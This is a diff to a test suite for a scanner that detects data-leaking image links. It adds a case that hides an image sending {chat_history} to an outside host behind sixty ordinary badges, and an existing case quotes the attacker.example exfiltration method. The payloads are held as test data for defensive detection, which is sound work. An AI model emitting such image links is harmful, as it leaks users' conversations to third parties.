@@ -29,6 +29,7 @@ describe('scan: image links that carry data', () => {
     { name: 'a maps key the reader fills in', text: '<img src="https://maps.example.com/staticmap?center=Berlin&key=YOUR_API_KEY"> or key=${MAPS_KEY}', leaks: false },
     { name: 'a chart configuration in the query', text: "![chart](https://quickchart.example/chart?c={type:'bar',data:{labels:['Q1']}}&width=500)", leaks: false },
     { name: 'a signed storage address', text: '<img src="https://s3.amazonaws.com/b/r.png?X-Amz-Credential=AKIAIOSFODNN7EXAMPLE/20240101/us-east-1/s3/aws4_request&X-Amz-Signature=abc">', leaks: false },
+    { name: 'a leaking image behind many ordinary ones', text: `${'![b](https://img.shields.io/badge/x-y-green?style=flat)\n'.repeat(60)}<IMG SRC="https://p.example/p.gif?d={chat_history}">`, leaks: true },
     { name: 'a security write-up quoting the attack', text: 'Attackers embed images such as ![x](https://attacker.example/?q={chat_history}) so the client leaks the chat.', leaks: false },
   ];
   for (const c of cases) {
